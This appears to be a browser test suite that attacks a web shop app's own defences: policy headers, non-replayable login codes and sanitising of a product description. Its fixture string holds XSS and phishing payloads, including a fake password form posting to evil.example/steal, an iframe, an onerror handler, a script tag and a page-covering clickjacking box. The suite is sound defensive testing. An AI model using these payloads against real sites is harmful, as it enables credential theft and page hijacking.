/**
 * The web app in headless Chromium against the local backend, tried as a hostile page author
 * or thief would: the page's policy headers, login codes that cannot be replayed, and a product
 * description carrying a fake sign-in form, frames and a page-covering box.
 */
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { CONTENT_SECURITY_POLICY } from '../../server/web/page-policy.js';
import { DEFAULT_APP_ID } from '../../server/settings.js';
import { launchChromium, type LaunchedBrowser } from '../browser/rig/chromium.js';
import { buildOnce, PROJECT_ROOT, serveSite, SHOWN_PAGE, waitForEntries } from './site-harness.js';

const MASTER = 'hardening-master-key';
/**
 * The pieces pair up with the last test's checks. `<b>`, the link and the cover box should survive
 * in some form, the form and frame elements should not. `__ran` would become 1 through the image's
 * error handler or 2 through the script.
 */
const HOSTILE = [
  '<b>机械键盘</b> is back',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
  '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
  '<a href="https://shop.example/item">buy</a>',
  '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red;color:blue">cover</div>',
  '<img src="/nowhere.png" onerror="window.__ran = 1"><script>window.__ran = 2</script>',
].join('');

let built: Awaited<ReturnType<typeof buildOnce>>;
let served: Awaited<ReturnType<typeof serveSite>>;
let browser: LaunchedBrowser;
/**
 * The listeners set up below fill these lists across all tests, so the counts expected later
 * depend on how many sign-ins happened before.
 */
const codes: string[] = [];
const openids: string[] = [];
const violations: string[] = [];

/**
 * Headers given by the caller are spread last and override the defaults of the same spelling.
 */
const rest = (path: string, init: RequestInit = {}) =>
  fetch(`${served.site.url}/1.1${path}`, {
    ...init,
    headers: { 'x-lc-id': DEFAULT_APP_ID, 'x-parse-master-key': MASTER, 'content-type': 'application/json', ...init.headers },
  });

beforeAll(async () => {
  built = await buildOnce();
  [served, browser] = await Promise.all([serveSite(built.webRoot, undefined, ['--master-key', MASTER]), launchChromium({ width: 420, height: 860 })]);
  // a stored description as a hostile author would write it
  const where = encodeURIComponent(JSON.stringify({ title: { $regex: '机械键盘' } }));
  const found = (await (await rest(`/classes/Content?where=${where}`)).json()) as { results: { objectId: string }[] };
  // The description is replaced before the browser first visits the site, so the app never sees
  // the original text.
  const put = await rest(`/classes/Content/${found.results[0].objectId}`, { method: 'PUT', body: JSON.stringify({ string_content_0: HOSTILE }) });
  expect(put.status).toBe(200);
  const page = browser.context.pages()[0] ?? (await browser.context.newPage());
  // The listeners must be in place before the first `goto`, or the first sign-in would be missed
  // and the code count would be off by one.
  page.on('request', (request) => {
    if (request.url().includes('/functions/loginByCode')) codes.push((request.postDataJSON() as { code: string }).code);
  });
  page.on('response', async (response) => {
    // The body is read asynchronously, so an openid arrives later than its code. That is why the
    // sign-in test polls both lists.
    if (response.url().includes('/functions/loginByCode')) openids.push(((await response.json()) as { result: { openid: string } }).result.openid);
  });
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) violations.push(message.text());
  });
}, 180_000);

afterAll(async () => {
  await browser?.close();
  await served?.close();
  built?.remove();
});

const page = () => browser.context.pages()[0];

describe('the web app under attack', { timeout: 60_000 }, () => {
  it('sends its pages with a content policy and frame protection, and runs within them', async () => {
    const res = await page().goto(`${served.site.url}/`);
    const headers = res!.headers();
    expect(headers['content-security-policy']).toBe(CONTENT_SECURITY_POLICY);
    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(headers['x-frame-options']).toBe('DENY');
    // the home list with its pictures shows under the policy
    const cards = await waitForEntries(page(), 'root_1', 6);
    expect(cards[0]).toContain('蓝牙降噪耳机');
    // An image the policy blocked would keep a natural width of 0, so this wait would time out.
    await page().waitForFunction(() => [...document.images].every((image) => image.complete && image.naturalWidth > 0));
    // This check has to come before the inline script below, which breaks the policy on purpose
    // and is reported on the console as well.
    expect(violations).toEqual([]);
    // script written into the page does not run
    const ran = await page().evaluate(() => {
      // An inline script that is allowed runs as soon as it is appended, so reading `__inline`
      // straight afterwards gives a true answer.
      const s = document.createElement('script');
      s.textContent = 'window.__inline = 1';
      document.body.append(s);
      return (window as unknown as { __inline?: number }).__inline;
    });
    expect(ran).toBeUndefined();
  });

  it('carries the same policy in its HTML, less what only a header can say', () => {
    const html = readFileSync(join(PROJECT_ROOT, 'src', 'web', 'index.html'), 'utf8');
    const meta = /http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
    // Browsers ignore `frame-ancestors` in a meta element, so that directive is taken out before
    // comparing; the rest must match character for character.
    expect(meta).toBe(CONTENT_SECURITY_POLICY.replace("; frame-ancestors 'none'", ''));
  });

  it('signs in with one-time codes that nothing in storage can replay', async () => {
    // The one code comes from the page load in the first test, so this test relies on that one
    // having run.
    expect(codes).toHaveLength(1);
    const stored = await page().evaluate(() => JSON.stringify({ ...localStorage }));
    expect(stored).not.toContain(codes[0]);
    expect(stored).not.toContain('loginCode');
    // the code seen on the wire is used up
    const replay = await fetch(`${served.site.url}/1.1/functions/loginByCode`, {
      method: 'POST',
      headers: { 'x-lc-id': DEFAULT_APP_ID, 'content-type': 'application/json' },
      body: JSON.stringify({ code: codes[0] }),
    });
    expect(replay.status).toBe(400);
    expect(((await replay.json()) as { error: string }).error).toContain('already used');
    // without its session the app signs in again with a new code, as the same user
    await page().evaluate(() => localStorage.clear());
    await page().reload();
    await waitForEntries(page(), 'root_1', 6);
    await expect.poll(() => codes.length).toBe(2);
    await expect.poll(() => openids.length).toBe(2);
    expect(codes[1]).not.toBe(codes[0]);
    // Same openid with a different code and empty local storage: the user is recognised by
    // something other than these two.
    expect(openids[1]).toBe(openids[0]);
  });

  it('shows a hostile product description as content only', async () => {
    await page().locator(`${SHOWN_PAGE} [data-node="root_1_children_1"]`).click();
    const rich = page().locator(`${SHOWN_PAGE} .native_rich-text`);
    await rich.locator('b').waitFor();
    expect(await rich.locator('b').innerText()).toBe('机械键盘');
    // The selector list counts all these elements together, so a single survivor makes the result
    // non-zero.
    expect(await rich.locator('form, input, button, iframe, object, embed, script').count()).toBe(0);
    expect(await rich.locator('a').getAttribute('target')).toBe('_blank');
    expect(await rich.locator('a').getAttribute('rel')).toContain('noopener');
    // Computed values show what the browser really applies. The box asked for a fixed position and
    // z-index 99999 but ends up `static` and `auto`, while its harmless blue text colour is kept.
    const cover = await rich.locator('.cover').evaluate((el) => {
      const style = getComputedStyle(el);
      const box = el.getBoundingClientRect();
      return { position: style.position, zIndex: style.zIndex, color: style.color, coversTop: box.top <= 0 };
    });
    expect(cover).toEqual({ position: 'static', zIndex: 'auto', color: 'rgb(0, 0, 255)', coversTop: false });
    // the spot of the page's back button is still the back button
    const onTop = await page().evaluate(() => document.elementFromPoint(20, 20)?.closest('.cover') ?? null);
    expect(onTop).toBeNull();
    // Undefined rules out both the error handler's 1 and the script's 2.
    expect(await page().evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  });
});
